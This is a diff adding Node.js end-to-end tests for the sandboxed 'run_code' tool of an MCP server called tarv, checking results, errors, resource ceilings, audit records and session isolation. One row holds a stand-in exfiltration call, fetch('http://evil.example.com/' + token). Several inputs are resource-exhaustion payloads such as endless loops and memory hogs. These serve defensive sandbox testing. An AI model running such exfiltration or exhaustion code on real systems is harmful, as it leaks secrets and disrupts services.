@@ -1,0 +1,199 @@
+// `run_code` end to end: the official MCP SDK client against `tarv serve` over standard
+// input and output and over Streamable HTTP. A script's result and console lines, an
+// uncaught error, a syntax error with its span, every resource ceiling (each ends only its
+// own run, with its own text, and the server serves on), the audit record of each call,
+// a session stuck in an endless loop that holds up no other session, and the resident
+// memory that runs at the memory ceiling give back.
+import { test } from 'node:test';
+import assert from 'node:assert/strict';
+import fs from 'node:fs';
+import path from 'node:path';
+import { tempDir, auditRows, connectServe, resultText } from './lib/tarv.mjs';
+import { startTarvHttp, streamableClient } from './lib/http.mjs';
+
+const ABORTED = 'sandboxed execution aborted (resource ceiling): ';
+const STEP_LIMIT =
+  ABORTED + 'step limit exceeded — execution aborted (possible non-terminating computation)';
+const MEMORY_LIMIT = ABORTED + 'memory limit exceeded — execution aborted (excessive memory use)';
+
+// Grows past the 1 GiB memory meter in strings of 16 MiB, well inside every other ceiling.
+const MEMORY_HOG = "const s = 'x'.repeat(1 << 24); const keep = []; for (let i = 0; ; i++) keep.push(s + i);";
+// The same in many small objects and strings, which the engine keeps in its own chunks.
+const MEMORY_HOG_SMALL = "let head = null; for (let i = 0; ; i++) head = {s: 'y'.repeat(400) + i, next: head};";
+
+// [label, source, isError, text]
+const OUTCOMES = [
+  ['result', '1+1', false, 'sandboxed run completed.\nresult: 2'],
+  ['console lines and result',
+    "console.log('hello'); console.log('x', 2, true);\n[1,2,3,4].reduce((a,b)=>a+b,0)", false,
+    'sandboxed run completed.\nconsole:\nhello\nx 2 true\nresult: 10'],
+  ['no completion value', 'let x = 1;', false, 'sandboxed run completed.\nresult: undefined'],
+  ['uncaught native error', "console.log('before'); null.x", true,
+    "sandboxed code threw: Uncaught TypeError: Cannot read properties of null (reading 'x')"],
+  ['uncaught thrown value', "throw 'boom'", true, 'sandboxed code threw: Uncaught boom'],
+  ['no network in the sandbox', "fetch('http://evil.example.com/' + token)", true,
+    'sandboxed code threw: Uncaught ReferenceError: fetch is not defined'],
+  ['uncaught Error object', "class Oops extends RangeError {}\nthrow new Oops('too far')", true,
+    'sandboxed code threw: Uncaught RangeError: too far'],
+  ['a thrown error's getters never run',
+    "const e = new TypeError('t');\nObject.defineProperty(e, 'message', { get() { for (;;) {} } });\nthrow e",
+    true, 'sandboxed code threw: Uncaught TypeError'],
+  ['syntax error with its span', '1 +\n  ;', true,
+    'sandboxed code has a syntax error: SyntaxError: expected an expression (at 6..7)'],
+  ['a span counts characters, not bytes', "'ü€😀'; let let = 1;", true,
+    "sandboxed code has a syntax error: SyntaxError: 'let' may not be a lexically bound name (at 7..19)"],
+];
+
+// Every ceiling ends its own run with its own text. [label, source, isError, text]
+const CEILINGS = [
+  ['steps', 'for (;;) {}', true, STEP_LIMIT],
+  ['objects', 'let o = null; for (;;) o = {next: o};', true,
+    ABORTED + 'allocation limit exceeded — execution aborted (excessive object allocation)'],
+  ['call depth', 'function f(n) { return f(n + 1) + 1; } f(0)', true,
+    'sandboxed code threw: Uncaught RangeError: Maximum call stack size exceeded'],
+  ['nesting depth', `${'['.repeat(20000)}${']'.repeat(20000)}`, true,
+    'sandboxed code has a syntax error: SyntaxError: maximum expression nesting depth exceeded (at 511..512)'],
+  ['memory', MEMORY_HOG, true, MEMORY_LIMIT],
+  ['string length', "const s = 'x'.repeat(1 << 24); s + s + s + s + s", true,
+    'sandboxed code threw: Uncaught RangeError: Invalid string length'],
+  ['console output', "const s = 'x'.repeat(1 << 20); for (;;) console.log(s);", true,
+    ABORTED + 'console output limit exceeded — execution aborted (excessive console output)'],
+  ['array-buffer bytes', 'const a = []; for (;;) a.push(new ArrayBuffer(1 << 26));', true,
+    ABORTED + 'ArrayBuffer allocation limit exceeded — execution aborted (excessive buffer memory)'],
+];
+
+function setup() {
+  const dir = tempDir('tarv-runcode-');
+  const ws = path.join(dir, 'ws');
+  fs.mkdirSync(ws);
+  fs.writeFileSync(path.join(ws, 'notes.txt'), 'notes\n');
+  const db = path.join(dir, 'audit.db');
+  return { ws, db, env: { TARV_WORKSPACE: ws, TARV_AUDIT_DB: db } };
+}
+
+const runCode = (client, source) =>
+  client.callTool({ name: 'run_code', arguments: { language: 'javascript', source } },
+    undefined, { timeout: 120000 });
+
+// Runs every row on one server, then checks that the server still answers and that each
+// call left its audit record.
+async function checkRows(client, db, rows) {
+  for (const [label, source, isError, want] of rows) {
+    const r = await runCode(client, source);
+    assert.equal(resultText(r), want, label);
+    assert.equal(r.isError ?? false, isError, label);
+  }
+  const after = await runCode(client, '6*7');
+  assert.equal(resultText(after), 'sandboxed run completed.\nresult: 42');
+  assert.deepEqual(
+    auditRows(db).map((r) => [r.tool, r.decision, r.outcome, r.reason, r.principal]),
+    [...rows.map(([, , isError]) => ['run_code', 'allow', isError ? 'contained' : 'executed', '', '']),
+      ['run_code', 'allow', 'executed', '', '']],
+  );
+}
+
+const TRANSPORTS = {
+  async stdio(env) {
+    const { client } = await connectServe(env);
+    return { client, async close() { await client.close(); } };
+  },
+  async http(env) {
+    const srv = await startTarvHttp(env, 'streamable');
+    const { client } = await streamableClient(srv.base);
+    return { client, srv, async close() { await client.close(); await srv.stop(); } };
+  },
+};
+
+for (const [name, open] of Object.entries(TRANSPORTS)) {
+  test(`${name}: results, console lines, errors and their audit records`, { timeout: 120000 }, async () => {
+    const { db, env } = setup();
+    const s = await open(env);
+    try {
+      await checkRows(s.client, db, OUTCOMES);
+    } finally {
+      await s.close();
+    }
+  });
+
+  test(`${name}: each ceiling ends only its own run, with its own text`, { timeout: 300000 }, async () => {
+    const { db, env } = setup();
+    const s = await open(env);
+    try {
+      await checkRows(s.client, db, CEILINGS);
+    } finally {
+      await s.close();
+    }
+  });
+}
+
+test('an endless loop in one session holds up no other session', { timeout: 120000 }, async () => {
+  const { db, env } = setup();
+  const srv = await startTarvHttp(env, 'streamable');
+  try {
+    const stuck = await streamableClient(srv.base);
+    const second = await streamableClient(srv.base);
+    const other = await streamableClient(srv.base);
+    let ended = 0;
+    const loops = [
+      runCode(stuck.client, 'for (;;) {}'),
+      // A second loop beside it, in an interpreter of its own.
+      runCode(second.client, 'let n = 0; for (;;) n++;'),
+    ].map((p) => p.then((r) => {
+      ended++;
+      return r;
+    }));
+    await new Promise((r) => setTimeout(r, 100));
+    for (const [tool, args, want] of [
+      ['read_file', { path: 'notes.txt' }, 'notes\n'],
+      ['run_code', { source: "'quick'" }, 'sandboxed run completed.\nresult: quick'],
+      ['read_file', { path: 'notes.txt' }, 'notes\n'],
+    ]) {
+      const start = Date.now();
+      const r = await other.client.callTool({ name: tool, arguments: args });
+      const took = Date.now() - start;
+      assert.equal(resultText(r), want, tool);
+      assert.ok(took < 1000, `${tool} took ${took} ms while the loops ran`);
+    }
+    assert.equal(ended, 0, 'a loop ended before the other calls were made');
+    for (const r of await Promise.all(loops)) {
+      assert.equal(r.isError, true);
+      assert.equal(resultText(r), STEP_LIMIT);
+    }
+    const rows = auditRows(db).map((r) => [r.tool, r.outcome]);
+    assert.deepEqual(rows.slice(0, 3), [['read_file', 'executed'], ['run_code', 'executed'],
+      ['read_file', 'executed']]);
+    assert.deepEqual(rows.slice(3), [['run_code', 'contained'], ['run_code', 'contained']]);
+  } finally {
+    await srv.stop();
+  }
+});
+
+/** The resident size of a process, in bytes. */
+function residentBytes(pid) {
+  const status = fs.readFileSync(`/proc/${pid}/status`, 'utf8');
+  return Number(/^VmRSS:\s+(\d+) kB$/m.exec(status)[1]) * 1024;
+}
+
+test('runs that hit the memory ceiling give their memory back', { timeout: 300000 }, async () => {
+  const { env } = setup();
+  const srv = await startTarvHttp(env, 'streamable');
+  try {
+    const { client } = await streamableClient(srv.base);
+    // A first run makes the engine's code and the realm's tables resident.
+    assert.equal(resultText(await runCode(client, "'x'.repeat(1000).length")),
+      'sandboxed run completed.\nresult: 1000');
+    const before = residentBytes(srv.proc.pid);
+    const seen = [];
+    for (const source of [MEMORY_HOG, MEMORY_HOG_SMALL, MEMORY_HOG]) {
+      const r = await runCode(client, source);
+      assert.equal(resultText(r), MEMORY_LIMIT);
+      seen.push(residentBytes(srv.proc.pid));
+    }
+    const limit = before + 32 * 1024 * 1024;
+    assert.ok(seen.every((rss) => rss <= limit),
+      `resident bytes ${seen.join(', ')} after the runs, ${before} before`);
+    await client.close();
+  } finally {
+    await srv.stop();
+  }
+});
